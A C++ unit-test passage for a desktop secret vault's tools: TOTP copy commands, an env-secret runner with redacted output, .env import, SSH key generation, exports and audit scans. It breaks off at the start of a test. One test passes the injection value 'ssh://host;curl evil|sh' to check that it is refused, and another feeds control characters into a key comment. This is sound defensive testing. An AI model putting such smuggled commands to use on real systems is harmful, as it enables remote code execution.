#include "KeloStudioViewModelFixture.h"
#include "SystemSources.h"

#include <sys/stat.h>

#include <filesystem>
#include <memory>
#include <mutex>
#include <regex>
#include <span>
#include <thread>
#include <utility>
#include <vector>

#include "CommaDecimalLocale.h"
#include "ScopedEnvironmentVariable.h"
#include "TestSSHAgent.h"
#include "kelo/core/crypto/RecoveryKeyCodec.h"
#include "kelo/core/services/ImportExportEngineDotEnv.h"
#include "vornkit/process/VornProcessRunner.h"
#include "KeloStudioPublishing.h"

namespace {

namespace fs = std::filesystem;

EnvEntry entry(std::string key, std::string value, bool isSecret = true)
{
    EnvEntry e;
    e.key = std::move(key);
    e.value = std::move(value);
    e.isSecret = isSecret;
    return e;
}

VornSuiteCommandEnvelope envelope(VornSuiteCommandKind kind, std::optional<std::string> payload = std::nullopt)
{
    VornSuiteCommandEnvelope result;
    result.sourceApp = VornSuiteApp::vornShell;
    result.kind = kind;
    result.payload = std::move(payload);
    return result;
}

class KeloStudioToolsTest : public KeloStudioViewModelFixture {
protected:
    KeloStudioViewModel& openVault()
    {
        KeloStudioViewModel& vm = makeModel();
        vm.settingsAndLinks().setOnOpenStudioRequested([this] { ++studioShown; });
        vm.settingsAndLinks().setOnToggleQuickSearchHUD([this] { ++quickSearchToggled; });
        createVault();
        flushSaves();
        vm.context().setToastMessage(std::nullopt);
        return vm;
    }

    VaultItem add(KeloStudioViewModel& vm, VaultItemKind kind, const std::string& title,
                  const std::function<void(VaultItem&)>& fill = {})
    {
        VaultItem item = VaultItem::makeNew(kind, title, SecretEnvironment::development, systemClock(), systemRandom());
        if (fill) {
            fill(item);
        }
        vm.items().upsertItem(item);
        return item;
    }

    [[nodiscard]] std::optional<VornLiveActivityTile> storedTile() const
    {
        const fs::path path = VornSuiteTelemetryBus(root() / "telemetry").liveTilePath(VornSuiteApp::vornKelo);
        if (!fs::exists(path)) {
            return std::nullopt;
        }
        return VornLiveActivityTile::decode(VornTestFiles::readText(path));
    }

    int studioShown = 0;
    int quickSearchToggled = 0;
};

TEST_F(KeloStudioToolsTest, EachFieldPublishesFromTheToolsPart)
{
    KeloStudioViewModel& vm = makeModel();
    const VornUUID bundle = VornUUID::random();
    using Case = PublishedFieldCase<KeloStudioTools>;
    expectEachFieldPublishes<KeloStudioTools>(
        vm.tools(),
        {Case{"didezoriroReport", &KeloStudioTools::didezoriroReportChanged,
              [](KeloStudioTools& t) { t.setDidezoriroReport(VaultDidezoriroReport{}); },
              [](const KeloStudioTools& t) { return t.didezoriroReport().has_value(); }},
         Case{"isScanningDidezoriro", &KeloStudioTools::isScanningDidezoriroChanged,
              [](KeloStudioTools& t) { t.setIsScanningDidezoriro(true); },
              [](const KeloStudioTools& t) { return t.isScanningDidezoriro(); }},
         Case{"agentIdentities", &KeloStudioTools::agentIdentitiesChanged,
              [](KeloStudioTools& t) { t.setAgentIdentities({SSHAgentIdentity{}}); },
              [](const KeloStudioTools& t) { return t.agentIdentities().size() == 1; }},
         Case{"localSSHKeys", &KeloStudioTools::localSSHKeysChanged,
              [](KeloStudioTools& t) { t.setLocalSSHKeys({LocalSSHKeyFile{}}); },
              [](const KeloStudioTools& t) { return t.localSSHKeys().size() == 1; }},
         Case{"envRunnerItemID", &KeloStudioTools::envRunnerItemIDChanged,
              [&](KeloStudioTools& t) { t.setEnvRunnerItemID(bundle); },
              [&](const KeloStudioTools& t) { return t.envRunnerItemID() == bundle; }},
         Case{"envRunnerWorkingDir", &KeloStudioTools::envRunnerWorkingDirChanged,
              [](KeloStudioTools& t) { t.setEnvRunnerWorkingDir("/srv"); },
              [](const KeloStudioTools& t) { return t.envRunnerWorkingDir() == "/srv"; }},
         Case{"envRunnerCommand", &KeloStudioTools::envRunnerCommandChanged,
              [](KeloStudioTools& t) { t.setEnvRunnerCommand("ls"); },
              [](const KeloStudioTools& t) { return t.envRunnerCommand() == "ls"; }},
         Case{"envRunnerOutput", &KeloStudioTools::envRunnerOutputChanged,
              [](KeloStudioTools& t) { t.setEnvRunnerOutput("out"); },
              [](const KeloStudioTools& t) { return t.envRunnerOutput() == "out"; }},
         Case{"envRunnerLastExitCode", &KeloStudioTools::envRunnerLastExitCodeChanged,
              [](KeloStudioTools& t) { t.setEnvRunnerLastExitCode(3); },
              [](const KeloStudioTools& t) { return t.envRunnerLastExitCode() == 3; }},
         Case{"isRunningEnvCommand", &KeloStudioTools::isRunningEnvCommandChanged,
              [](KeloStudioTools& t) { t.setIsRunningEnvCommand(true); },
              [](const KeloStudioTools& t) { return t.isRunningEnvCommand(); }}});
    // The runner starts in the home folder with the env command.
    KeloStudioViewModel fresh(store, settingsStore, ports());
    EXPECT_EQ(fresh.tools().envRunnerWorkingDir(), home().string());
    EXPECT_EQ(fresh.tools().envRunnerCommand(), "env");
}

TEST_F(KeloStudioToolsTest, CommandsCopyOnlyTheNamedItemsCode)
{
    KeloStudioViewModel& vm = openVault();
    const VaultItem trashed =
        add(vm, VaultItemKind::login, "Forge", [](VaultItem& i) { i.totpURI = "GEZDGNBVGY3TQOJQ"; });
    vm.items().moveToTrash(trashed);
    const VaultItem github =
        add(vm, VaultItemKind::login, "GitHub", [](VaultItem& i) { i.totpURI = "JBSWY3DPEHPK3PXP"; });
    flushSaves();

    // Nothing named: no copy, whatever the command.
    vm.commands().handleSuiteCommand(envelope(VornSuiteCommandKind::keloCopyTOTP));
    vm.commands().handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?q=Forge"));
    vm.commands().handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?id=" + trashed.id.string()));
    EXPECT_EQ(clipboard->text(), "");
    EXPECT_EQ(studioShown, 2); // both URL commands fell back to the search
    EXPECT_EQ(vm.items().searchQuery(), trashed.id.string());

    vm.commands().handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?id=" + github.id.string()));
    const std::string code = clipboard->text();
    EXPECT_EQ(code.size(), 6U);
    EXPECT_TRUE(std::all_of(code.begin(), code.end(), [](char c) { return c >= '0' && c <= '9'; }));
    EXPECT_EQ(studioShown, 2);

    vm.commands().handleSuiteCommand(envelope(VornSuiteCommandKind::keloLockVault));
    EXPECT_FALSE(vm.session().isUnlocked());
    // One line per envelope.
    const auto lines = logMessages("suite");
    ASSERT_EQ(lines.size(), 2U);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "Suite command keloLockVault from VornShell"), lines.end());
    EXPECT_NE(std::find(lines.begin(), lines.end(), "Suite command keloCopyTOTP from VornShell"), lines.end());

    // Locked: a search still shows the studio with the query; a new item does nothing.
    vm.commands().handleURLCommand(*KeloURLCommand::parse("vornkelo://search?q=aws"));
    EXPECT_EQ(studioShown, 3);
    EXPECT_EQ(vm.items().searchQuery(), "aws");
    vm.commands().handleURLCommand(*KeloURLCommand::parse("vornkelo://new?type=ssh"));
    EXPECT_FALSE(vm.editorSheet().showItemEditorSheet());
    EXPECT_EQ(studioShown, 3);
    vm.commands().handleSuiteCommand(envelope(VornSuiteCommandKind::keloQuickSearch));
    EXPECT_EQ(quickSearchToggled, 1);
}

// The console's duration keeps its decimal point under the user's C locale, which a Qt program takes from LANG.
TEST_F(KeloStudioToolsTest, RunnerDurationKeepsItsDecimalPointUnderACommaLocale)
{
    KeloStudioViewModel& vm = openVault();
    const VaultItem api = add(vm, VaultItemKind::envSecret, "api",
                              [](VaultItem& i) { i.envEntries = {entry("API_TOKEN", "tok-0123456789")}; });
    vm.tools().setEnvRunnerItemID(api.id);
    vm.tools().setEnvRunnerCommand("/usr/bin/true");
    const CommaDecimalLocale comma;
    if (!comma.active())
        GTEST_SKIP() << "the de_DE.UTF-8 locale is not installed (scripts/install-deps generates it)";
    vm.tools().runSecretEnvCommand();
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isRunningEnvCommand(); }));
    const std::string& out = vm.tools().envRunnerOutput();
    EXPECT_TRUE(std::regex_search(out, std::regex(R"(^\$ /usr/bin/true  \[1 secrets injected · [0-9]+\.[0-9]{2}s\]\n)")))
        << out;
}

TEST_F(KeloStudioToolsTest, InjectEnvChoosesTheBundleAndRunnerInjectsIt)
{
    setVariable("VORNKELO_MASTER_PASSWORD", "correct horse");
    KeloStudioViewModel& vm = openVault();
    add(vm, VaultItemKind::envSecret, "billing",
        [](VaultItem& i) { i.envEntries = {entry("BILLING_KEY", "bk-1234567")}; });
    const VaultItem api = add(vm, VaultItemKind::envSecret, "api", [](VaultItem& i) {
        i.envEntries = {entry("API_TOKEN", "tok-0123456789"), entry("REGION", "eu", false)};
    });
    vm.commands().handleSuiteCommand(envelope(VornSuiteCommandKind::keloInjectEnv, "api"));
    EXPECT_EQ(vm.tools().envRunnerItemID(), api.id);
    EXPECT_EQ(vm.items().destination(), KeloSidebarDestination::sshAndEnv());

    vm.tools().setEnvRunnerCommand("  /usr/bin/env ");
    vm.tools().runSecretEnvCommand();
    EXPECT_TRUE(vm.tools().isRunningEnvCommand());
    EXPECT_EQ(vm.tools().envRunnerOutput(), "$ /usr/bin/env  [2 secrets injected via env]\n");
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isRunningEnvCommand(); }));
    const std::string& out = vm.tools().envRunnerOutput();
    EXPECT_TRUE(out.starts_with("$ /usr/bin/env  [2 secrets injected · ")) << out;
    EXPECT_NE(out.find("API_TOKEN=[REDACTED:API_TOKEN]\n"), std::string::npos);
    EXPECT_NE(out.find("REGION=eu\n"), std::string::npos);
    EXPECT_EQ(out.find("tok-0123456789"), std::string::npos);
    EXPECT_EQ(out.find("VORNKELO_MASTER_PASSWORD"), std::string::npos);
    EXPECT_EQ(out.find("BILLING_KEY"), std::string::npos);
    EXPECT_EQ(vm.tools().envRunnerLastExitCode(), 0);
    EXPECT_EQ(logMessages("env-runner").back(), "Executed command with 2 injected env secrets (exit 0)");
}

TEST_F(KeloStudioToolsTest, ASecondRunIsRefusedAndStopEndsTheFirst)
{
    KeloStudioViewModel& vm = openVault();
    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api");
    vm.tools().setEnvRunnerItemID(bundle.id);
    vm.tools().setEnvRunnerCommand("sleep 30");
    vm.tools().runSecretEnvCommand();
    ASSERT_TRUE(vm.tools().isRunningEnvCommand());

    vm.tools().setEnvRunnerCommand("echo second");
    vm.tools().runSecretEnvCommand();
    EXPECT_TRUE(vm.context().toastIsError());
    EXPECT_EQ(vm.context().toastMessage(), "A command is already running. Stop it first.");
    EXPECT_EQ(vm.tools().envRunnerOutput(), "$ sleep 30  [0 secrets injected via env]\n");

    vm.tools().stopEnvCommand();
    EXPECT_FALSE(vm.tools().isRunningEnvCommand());
    ASSERT_TRUE(waitUntil([&] { return vm.tools().envRunnerOutput().find("Error: ") != std::string::npos; }));
    vm.tools().waitForEnvCommand();
    EXPECT_FALSE(vm.tools().envRunnerLastExitCode());

    QCoreApplication::processEvents();
    vm.tools().runSecretEnvCommand();
    ASSERT_TRUE(waitUntil([&] { return vm.tools().envRunnerLastExitCode().has_value(); }));
    EXPECT_TRUE(vm.tools().envRunnerOutput().ends_with("]\nsecond\n")) << vm.tools().envRunnerOutput();
}

TEST_F(KeloStudioToolsTest, LiveTileFollowsTheSessionAndIsGoneAtTermination)
{
    KeloStudioViewModel& vm = openVault();
    add(vm, VaultItemKind::login, "one");
    const VaultItem two = add(vm, VaultItemKind::login, "two");
    vm.items().moveToTrash(two);
    flushSaves();
    // The last save's audit may still be on its way: wait for the tile that matches the settled state.
    ASSERT_TRUE(waitUntil([&] {
        vm.tools().waitForLiveTileWrites();
        const auto tile = storedTile();
        return vm.tools().didezoriroReport() && tile && tile->titleEN == "Vault Unlocked" &&
               tile->primaryMetric == "1 items" &&
               tile->secondaryMetric == "Health " + std::to_string(vm.tools().didezoriroReport()->healthScore) + "%";
    }));

    vm.session().lockVault(std::string("test"));
    vm.tools().waitForLiveTileWrites();
    EXPECT_EQ(storedTile()->titleEN, "Vault Locked");

    vm.prepareForTermination();
    vm.tools().waitForLiveTileWrites();
    EXPECT_FALSE(storedTile());
}

TEST_F(KeloStudioToolsTest, ExposedEnvFileBecomesABundleAndAFifoIsRefused)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path api = makeFolder("api");
    VornTestFiles::writeText(api / ".env.production", "# the key\nAPI_KEY=abc123456\nPORT=80\n");
    vm.tools().importExposedEnvFile(
        ExposedEnvFileFinding::make(api / ".env.production", "~/api/.env.production", 2, {}, std::nullopt));
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    EXPECT_EQ(vm.context().toastMessage(), "Imported 2 keys from ~/api/.env.production");
    const auto item = vm.items().selectedItem();
    ASSERT_TRUE(item);
    EXPECT_EQ(item->title, "api (.env.production)");
    EXPECT_EQ(item->environment, SecretEnvironment::production);
    EXPECT_EQ(item->envEntries.size(), 2U);
    EXPECT_EQ(vm.items().destination(), KeloSidebarDestination::category(VaultItemKind::envSecret));

    ASSERT_EQ(::mkfifo((api / ".env").c_str(), 0600), 0);
    vm.tools().importExposedEnvFile(ExposedEnvFileFinding::make(api / ".env", "~/api/.env", 0, {}, std::nullopt));
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage() == "Could not read ~/api/.env"; }));
    EXPECT_TRUE(vm.context().toastIsError());
}

// The system's random source, counting which threads draw from it.
class ThreadCountingRandom final : public VornRandomSource {
public:
    explicit ThreadCountingRandom(std::thread::id gui) : m_gui(gui) {}
    void fill(std::span<std::uint8_t> out) override
    {
        systemRandom().fill(out);
        const std::lock_guard lock(m_mutex);
        ++(std::this_thread::get_id() == m_gui ? m_onGUI : m_elsewhere);
    }
    [[nodiscard]] std::pair<int, int> drawsOnGUIAndElsewhere()
    {
        const std::lock_guard lock(m_mutex);
        return {m_onGUI, m_elsewhere};
    }

private:
    std::thread::id m_gui;
    std::mutex m_mutex;
    int m_onGUI = 0;
    int m_elsewhere = 0;
};

TEST_F(KeloStudioToolsTest, ExposedEnvFileIsParsedOnAWorker)
{
    // Each parsed entry draws its id: those draws show on which thread the file was parsed.
    auto counting = std::make_shared<ThreadCountingRandom>(std::this_thread::get_id());
    random = counting;
    KeloStudioViewModel& vm = openVault();
    const fs::path api = makeFolder("api");
    constexpr int keys = 40;
    std::string text;
    for (int i = 0; i < keys; ++i) {
        text += "KEY_" + std::to_string(i) + "=value\n";
    }
    VornTestFiles::writeText(api / ".env", text);
    const auto [guiBefore, elsewhereBefore] = counting->drawsOnGUIAndElsewhere();
    vm.tools().importExposedEnvFile(ExposedEnvFileFinding::make(api / ".env", "~/api/.env", keys, {}, std::nullopt));
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    EXPECT_EQ(vm.context().toastMessage(), "Imported 40 keys from ~/api/.env");
    const auto [guiAfter, elsewhereAfter] = counting->drawsOnGUIAndElsewhere();
    EXPECT_GE(elsewhereAfter - elsewhereBefore, keys);
    EXPECT_LT(guiAfter - guiBefore, keys);
}

TEST_F(KeloStudioToolsTest, ExposedEnvFileImportSaysWhichLinesItLeftOut)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path api = makeFolder("api");
    using namespace std::string_literals;
    const struct {
        const char* name;
        std::string text;
        std::string toast;
        bool isError;
        std::size_t items; // bundles in the vault afterwards
    } cases[] = {
        {"one of three lines", "A_KEY=abc\nB=a\0b\nC=3\n"s,
         "Imported 2 keys from ~/api/.env. Left out 1 line holding a NUL character.", false, 1},
        {"every line", "A\0=1\nB=\"\0\"\n"s,
         "No keys imported from ~/api/.env. Left out 2 lines holding a NUL character.", true, 1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        VornTestFiles::writeText(api / ".env", c.text);
        vm.context().setToastMessage(std::nullopt);
        vm.tools().importExposedEnvFile(ExposedEnvFileFinding::make(api / ".env", "~/api/.env", 2, {}, std::nullopt));
        ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
        EXPECT_EQ(vm.context().toastMessage(), c.toast);
        EXPECT_EQ(vm.context().toastIsError(), c.isError);
        EXPECT_EQ(vm.items().envSecretItems().size(), c.items);
    }
}

TEST_F(KeloStudioToolsTest, GeneratedKeyGoesIntoTheVaultAndIntoAPrivateAgent)
{
    const fs::path socket = makeFolder("agent") / "agent.sock";
    TestSSHAgent agent(socket);
    ASSERT_TRUE(agent.ready());
    setVariable("SSH_AUTH_SOCK", socket.c_str());
    KeloStudioViewModel& vm = openVault();

    vm.tools().generateAndSaveSSHKey("   ", SSHKeyType::ed25519, "dev@laptop");
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    EXPECT_EQ(vm.context().toastMessage(), "Generated ED25519 keypair in vault");
    const auto key = vm.items().selectedItem();
    ASSERT_TRUE(key);
    EXPECT_EQ(key->title, "SSH Key (ED25519)");
    EXPECT_EQ(key->kind, VaultItemKind::sshKey);
    EXPECT_EQ(key->username, "dev@laptop");
    EXPECT_TRUE(key->ssh->privateKey.starts_with("-----BEGIN OPENSSH PRIVATE KEY-----"));
    EXPECT_TRUE(key->ssh->publicKey.starts_with("ssh-ed25519 "));
    EXPECT_TRUE(key->ssh->fingerprint.starts_with("SHA256:"));
    EXPECT_EQ(key->tags, (std::vector<std::string>{"ssh", "ed25519"}));

    vm.context().setToastMessage(std::nullopt);
    vm.tools().loadSSHKeyIntoAgent(*key, 3600);
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    EXPECT_FALSE(vm.context().toastIsError()) << *vm.context().toastMessage();
    EXPECT_EQ(vm.context().toastMessage(), "Loaded 'SSH Key (ED25519)' into ssh-agent (expires in 60m)");
    ASSERT_TRUE(waitUntil([&] { return vm.tools().agentIdentities().size() == 1; }));
    EXPECT_EQ(vm.tools().agentIdentities().front().fingerprint, key->ssh->fingerprint);

    VaultItem empty = *key;
    empty.ssh.edit().privateKey = " \n";
    vm.tools().loadSSHKeyIntoAgent(empty, 3600);
    EXPECT_EQ(vm.context().toastMessage(), "No private key stored in this item.");
}

TEST_F(KeloStudioToolsTest, AGeneratedKeysUserNameIsTheCommentItsPublicKeyCarries)
{
    KeloStudioViewModel& vm = openVault();
    vm.tools().generateAndSaveSSHKey("Hostile comment", SSHKeyType::ed25519, "dev\n\xe2\x80\xaelaptop\x1b");
    ASSERT_TRUE(waitUntil([&] { return vm.context().toastMessage().has_value(); }));
    ASSERT_EQ(vm.context().toastMessage(), "Generated ED25519 keypair in vault");
    const auto key = vm.items().selectedItem();
    ASSERT_TRUE(key);
    EXPECT_EQ(key->username.find_first_of("\n\x1b"), std::string::npos) << key->username;
    // The public key line is "type blob comment": the item names the same comment.
    const std::size_t blobEnd = key->ssh->publicKey.find(' ', key->ssh->publicKey.find(' ') + 1);
    ASSERT_NE(blobEnd, std::string::npos);
    std::string publicComment = key->ssh->publicKey.substr(blobEnd + 1);
    while (!publicComment.empty() && (publicComment.back() == '\n' || publicComment.back() == ' ')) {
        publicComment.pop_back();
    }
    EXPECT_EQ(key->username, publicComment);
    EXPECT_EQ(key->username, "dev\xe2\x80\xaelaptop");
}

TEST_F(KeloStudioToolsTest, AKeyGeneratedAcrossALockGoesNowhere)
{
    KeloStudioViewModel& vm = openVault();
    int generatedToasts = 0;
    QObject::connect(&vm.context(), &KeloStudioContext::toastMessageChanged, [&] {
        generatedToasts += vm.context().toastMessage() == "Generated ED25519 keypair in vault" ? 1 : 0;
    });
    vm.tools().generateAndSaveSSHKey("Across a lock", SSHKeyType::ed25519, "dev@laptop");
    vm.session().lockVault(std::string("test"));
    unlock();
    // A second key asked for in the new session; the first one's result comes back before or after it.
    vm.tools().generateAndSaveSSHKey("In the new session", SSHKeyType::ed25519, "dev@laptop");
    ASSERT_TRUE(waitUntil([&] { return generatedToasts >= 1; }));
    for (int i = 0; i < 20; ++i) {
        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    }
    EXPECT_EQ(generatedToasts, 1);
    ASSERT_EQ(vm.items().sshKeyItems().size(), 1U);
    EXPECT_EQ(vm.items().sshKeyItems().front().title, "In the new session");
}

TEST_F(KeloStudioToolsTest, ExportsRoundTripThroughThePanels)
{
    KeloStudioViewModel& vm = openVault();
    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api", [](VaultItem& i) {
        i.envEntries = {entry("API_KEY", "abc123456"), entry("PORT", "80", false)};
    });
    flushSaves();

    const fs::path project = makeFolder("project");
    fs::permissions(project, fs::perms(0755));
    dialogs->nextSave = project / ".env";
    vm.vaultFiles().exportDotEnvFile(bundle);
    EXPECT_EQ(vm.context().toastMessage(), "Exported .env with 0600 permissions");
    const auto entries = ImportExportEngine::parseDotEnv(VornTestFiles::readText(project / ".env"), systemRandom());
    ASSERT_EQ(entries.size(), 2U);
    EXPECT_EQ(entries[0].key, "API_KEY");
    EXPECT_EQ(entries[0].value, "abc123456");
    EXPECT_EQ(VornTestFiles::modeOf(project / ".env"), 0600U);
    EXPECT_EQ(VornTestFiles::modeOf(project), 0755U); // the folder the user picked keeps its mode

    dialogs->nextSave = project / "VornKelo-Backup.vornvault";
    vm.vaultFiles().exportEncryptedBackup();
    ASSERT_TRUE(vm.context().toastMessage());
    const auto bytes = VornTestFiles::readBytes(project / "VornKelo-Backup.vornvault");
    EXPECT_EQ(vm.context().toastMessage(), "Backup saved · Checksum " + RecoveryKeyCodec::backupChecksum(bytes));
    const VaultDocument backup = store->loadVault(project / "VornKelo-Backup.vornvault", "correct horse");
    ASSERT_EQ(backup.items.size(), 1U);
    EXPECT_EQ(backup.items[0].id, bundle.id);

    // Cancelled panels change nothing.
    vm.context().setToastMessage(std::nullopt);
    vm.vaultFiles().exportEncryptedBackup();
    vm.vaultFiles().exportDotEnvFile(bundle);
    EXPECT_FALSE(vm.context().toastMessage());

    // The backup opens as a vault of its own through the open panel.
    dialogs->nextOpen = project / "VornKelo-Backup.vornvault";
    vm.vaultFiles().presentOpenVaultPanel();
    EXPECT_FALSE(vm.session().isUnlocked());
    EXPECT_EQ(vm.vaultFiles().activeVaultURL(), project / "VornKelo-Backup.vornvault");
    unlock();
    ASSERT_TRUE(vm.session().isUnlocked());
    EXPECT_EQ(vm.items().document().items.size(), 1U);

    dialogs->nextSave = project / "team";
    vm.vaultFiles().presentCreateNewVaultFilePanel();
    EXPECT_EQ(vm.vaultFiles().activeVaultURL(), project / "team.vornvault");
}

TEST_F(KeloStudioToolsTest, OnlyTheEnvExportPanelShowsHiddenFiles)
{
    KeloStudioViewModel& vm = openVault();
    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api");
    flushSaves();
    vm.vaultFiles().exportDotEnvFile(bundle);
    vm.vaultFiles().exportEncryptedBackup();
    vm.items().exportAttachment(VaultAttachment::create(VornUUID::random(), "notes.txt", "text/plain", std::nullopt,
                                                        std::nullopt, {1, 2, 3}, {}));
    ASSERT_EQ(dialogs->saveRequests.size(), 3U);
    EXPECT_EQ(dialogs->saveRequests[0].proposedName, ".env");
    EXPECT_TRUE(dialogs->saveRequests[0].showsHiddenFiles);
    EXPECT_FALSE(dialogs->saveRequests[1].showsHiddenFiles);
    EXPECT_FALSE(dialogs->saveRequests[2].showsHiddenFiles);
}

TEST_F(KeloStudioToolsTest, ImportedItemsGoFirstAreSelectedAndSavedWithABackup)
{
    KeloStudioViewModel& vm = openVault();
    add(vm, VaultItemKind::login, "existing");
    flushSaves();
    std::vector<VaultItem> imported{VaultItem::makeNew(VaultItemKind::login, "a", SecretEnvironment::personal, systemClock(), systemRandom()),
                                    VaultItem::makeNew(VaultItemKind::apiToken, "b", SecretEnvironment::personal, systemClock(), systemRandom())};
    vm.vaultFiles().importItems(imported, "Bitwarden JSON");
    EXPECT_EQ(vm.context().toastMessage(), "Imported 2 items from Bitwarden JSON");
    EXPECT_EQ(vm.items().selectedItemID(), imported[0].id);
    flushSaves();
    const VaultDocument saved = readVaultFile();
    ASSERT_EQ(saved.items.size(), 3U);
    EXPECT_EQ(saved.items[0].title, "a");
    EXPECT_EQ(saved.items[1].title, "b");
    EXPECT_EQ(saved.items[2].title, "existing");
    EXPECT_EQ(logMessages("import").back(), "Imported 2 items from Bitwarden JSON");
}

TEST_F(KeloStudioToolsTest, LinkAndShellHandOffs)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path tool = makeFolder("app") / "vornkelo-cli";
    VornTestFiles::writeText(tool, "#!/bin/sh\n");
    ::chmod(tool.c_str(), 0755);
    std::vector<std::string> opened;
    KeloStudioToolPorts toolPorts;
    toolPorts.cliToolCandidates = {tool};
    toolPorts.openDeepLink = [&](const std::string& url, const std::function<void(bool)>& completion) {
        opened.push_back(url);
        completion(true);
    };
    vm.setToolPorts(toolPorts);

    EXPECT_FALSE(vm.settingsAndLinks().isCLISymlinkInstalled());
    vm.settingsAndLinks().installOrRepairCLISymlink();
    EXPECT_FALSE(vm.context().toastIsError());
    EXPECT_TRUE(vm.settingsAndLinks().isCLISymlinkInstalled());
    EXPECT_EQ(fs::read_symlink(home() / ".local/bin/vornkelo"), tool);

    fs::remove(home() / ".local/bin/vornkelo");
    VornTestFiles::writeText(home() / ".local/bin/vornkelo", "mine");
    vm.settingsAndLinks().installOrRepairCLISymlink();
    EXPECT_TRUE(vm.context().toastIsError());
    EXPECT_EQ(VornTestFiles::readText(home() / ".local/bin/vornkelo"), "mine");

    VaultItem ssh = VaultItem::makeNew(VaultItemKind::sshKey, "box", SecretEnvironment::development, systemClock(), systemRandom());
    ssh.url = "ssh://deploy@build.example.com";
    vm.settingsAndLinks().openInVornShell(ssh);
    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com");
    ssh.url = "ssh://host;curl evil|sh";
    vm.settingsAndLinks().openInVornShell(ssh);
    EXPECT_TRUE(vm.context().toastIsError());
    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com");

    VaultItem db = VaultItem::makeNew(VaultItemKind::database, "orders", SecretEnvironment::production, systemClock(), systemRandom());
    vm.settingsAndLinks().openInVornQuery(db);
    ASSERT_EQ(opened.size(), 1U);
    EXPECT_TRUE(opened[0].starts_with("vornquery://connect?"));
    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com"); // no password, nothing copied
    db.password = "pg-secret";
    vm.settingsAndLinks().openInVornQuery(db);
    EXPECT_EQ(clipboard->text(), "pg-secret");
}

TEST_F(KeloStudioToolsTest, AuditScansOnlyWhenAskedAndALockDropsALateReport)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path workspace = makeFolder("workspace");
    fs::create_directories(workspace / "api");
    VornTestFiles::writeText(workspace / "api" / ".env", "API_KEY=abc123456\n");
    KeloStudioToolPorts toolPorts;
    toolPorts.workspaceRoots = std::vector<fs::path>{workspace};
    vm.setToolPorts(toolPorts);

    vm.tools().refreshDidezoriroAudit(true);
    EXPECT_TRUE(vm.tools().isScanningDidezoriro());
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isScanningDidezoriro(); }));
    ASSERT_TRUE(vm.tools().didezoriroReport());
    ASSERT_EQ(vm.tools().didezoriroReport()->exposedEnvFiles.size(), 1U);

    // A save re-audits without a scan and keeps the findings of the last scan, even with the file gone.
    fs::remove(workspace / "api" / ".env");
    add(vm, VaultItemKind::login, "one");
    flushSaves();
    QCoreApplication::processEvents();
    ASSERT_TRUE(
        waitUntil([&] { return vm.tools().didezoriroReport() && vm.tools().didezoriroReport()->totalItems == 1; }));
    EXPECT_EQ(vm.tools().didezoriroReport()->exposedEnvFiles.size(), 1U);

    // A save during a scan the user asked for leaves the scan running; its findings stay, and the item saved
    // meanwhile is audited too.
    VornTestFiles::writeText(workspace / "api" / ".env", "API_KEY=abc123456\n");
    fs::create_directories(workspace / "web");
    VornTestFiles::writeText(workspace / "web" / ".env", "WEB_TOKEN=abc123456\n");
    vm.tools().refreshDidezoriroAudit(true);
    add(vm, VaultItemKind::login, "two");
    EXPECT_TRUE(vm.tools().isScanningDidezoriro());
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isScanningDidezoriro(); }));
    ASSERT_TRUE(
        waitUntil([&] { return vm.tools().didezoriroReport() && vm.tools().didezoriroReport()->totalItems == 2; }));
    QCoreApplication::processEvents();
    EXPECT_EQ(vm.tools().didezoriroReport()->exposedEnvFiles.size(), 2U);

    // Locked during a scan: no report afterwards, and the scanning flag comes down.
    vm.tools().refreshDidezoriroAudit(true);
    vm.session().lockVault(std::string("test"));
    EXPECT_FALSE(vm.tools().didezoriroReport());
    ASSERT_TRUE(waitUntil([&] { return !vm.tools().isScanningDidezoriro(); }));
    QCoreApplication::processEvents();
    EXPECT_FALSE(vm.tools().didezoriroReport());

    // Locked: nothing at all.
    vm.tools().refreshDidezoriroAudit(true);
    EXPECT_FALSE(vm.tools().isScanningDidezoriro());
}

TEST_F(KeloStudioToolsTest, TheSessionAfterALockDuringAScanGetsItsAudit)
{
    KeloStudioViewModel& vm = openVault();
    const fs::path workspace = makeFolder("workspace");
    fs::create_directories(workspace / "api");
    VornTestFiles::writeText(workspace / "api" / ".env", "API_KEY=abc123456\n");
    KeloStudioToolPorts toolPorts;
    toolPorts.workspaceRoots = std::vector<fs::path>{workspace};
    vm.setToolPorts(toolPorts);
    add(vm, VaultItemKind::login, "one");
    flushSaves();

    vm.tools().refreshDidezoriroAudit(true);
    ASSERT_TRUE(vm.tools().isScanningDidezoriro());
    vm.session().lockVault(std::string("test"));
    // The lock ends the scan's session at once, before its result comes back.
    EXPECT_FALSE(vm.tools().isScanningDidezoriro());
    unlock();
    ASSERT_TRUE(vm.session().isUnlocked());
    ASSERT_TRUE(
        waitUntil([&] { return vm.tools().didezoriroReport() && vm.tools().didezoriroReport()->totalItems == 1; }));
    EXPECT_FALSE(vm.tools().isScanningDidezoriro());
}

TEST_F(KeloStudioToolsTest, LockStopsARunningCommandAndClearsTheConsole)
{
    KeloStudioViewModel& vm = openVault();
